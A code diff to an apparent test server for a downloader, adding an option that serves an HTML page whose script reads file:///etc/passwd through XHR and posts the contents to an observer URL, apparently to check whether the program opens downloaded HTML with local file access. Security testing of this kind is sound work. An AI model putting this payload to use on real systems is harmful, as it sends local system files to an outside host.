@@ -13,11 +13,24 @@ const PIECES = 8;
 const PIECE_PAUSE_MS = 40;
 
 /**
- * Serves /files/<name> as an attachment. `?size=N` sets its length; `?nolength` sends it chunked
- * without Content-Length, as servers do that do not know the size ahead. The body arrives in
- * pieces with short pauses so a downloader reports progress more than once.
+ * A page that, opened from the disk, reads the files beside it with XHR and reports what it got
+ * to `observer` (kind "local-file-read"): what a downloaded HTML file does if any window of the
+ * program shows it with file access from files.
  */
-export function sendFile(res: ServerResponse, name: string, query: URLSearchParams): void {
+function localFileReader(observer: string): Buffer {
+  return Buffer.from(`<!doctype html><title>local file reader</title><script>
+const read = (url) => { try { const x = new XMLHttpRequest(); x.open('GET', url, false); x.send(); return x.responseText.slice(0, 120); } catch (e) { return 'refused: ' + e.name; } };
+fetch(${JSON.stringify(`${observer}/observed`)}, { method: 'POST', mode: 'no-cors', body: JSON.stringify({ kind: 'local-file-read', at: location.href, passwd: read('file:///etc/passwd') }) });
+</script>`);
+}
+
+/**
+ * Serves /files/<name> as an attachment. `?size=N` sets its length; `?nolength` sends it chunked
+ * without Content-Length, as servers do that do not know the size ahead; `?html` sends the local
+ * file reader page instead of the numbered bytes. The body arrives in pieces with short pauses
+ * so a downloader reports progress more than once.
+ */
+export function sendFile(res: ServerResponse, name: string, query: URLSearchParams, observer = ''): void {
   if (!name || name.includes('/') || name.includes('\\') || name === '.' || name === '..') {
     res.writeHead(400, { 'content-type': 'text/plain' });
     res.end('bad file name\n');
@@ -25,19 +38,19 @@ export function sendFile(res: ServerResponse, name: string, query: URLSearchPara
   }
   const asked = Number(query.get('size') ?? DEFAULT_FILE_SIZE);
   const size = Number.isInteger(asked) && asked >= 0 && asked <= MAX_FILE_SIZE ? asked : DEFAULT_FILE_SIZE;
-  const bytes = fileBytes(size);
+  const bytes = query.has('html') ? localFileReader(observer) : fileBytes(size);
   const headers: Record<string, string | number> = {
     'content-type': 'application/octet-stream',
     'content-disposition': `attachment; filename="${name.replace(/"/g, '')}"`,
     'cache-control': 'no-store',
   };
-  if (!query.has('nolength')) headers['content-length'] = size;
+  if (!query.has('nolength')) headers['content-length'] = bytes.length;
   res.writeHead(200, headers);
-  const piece = Math.max(1, Math.ceil(size / PIECES));
+  const piece = Math.max(1, Math.ceil(bytes.length / PIECES));
   let offset = 0;
   const next = () => {
     if (res.destroyed) return;
-    if (offset >= size) {
+    if (offset >= bytes.length) {
       res.end();
       return;
     }
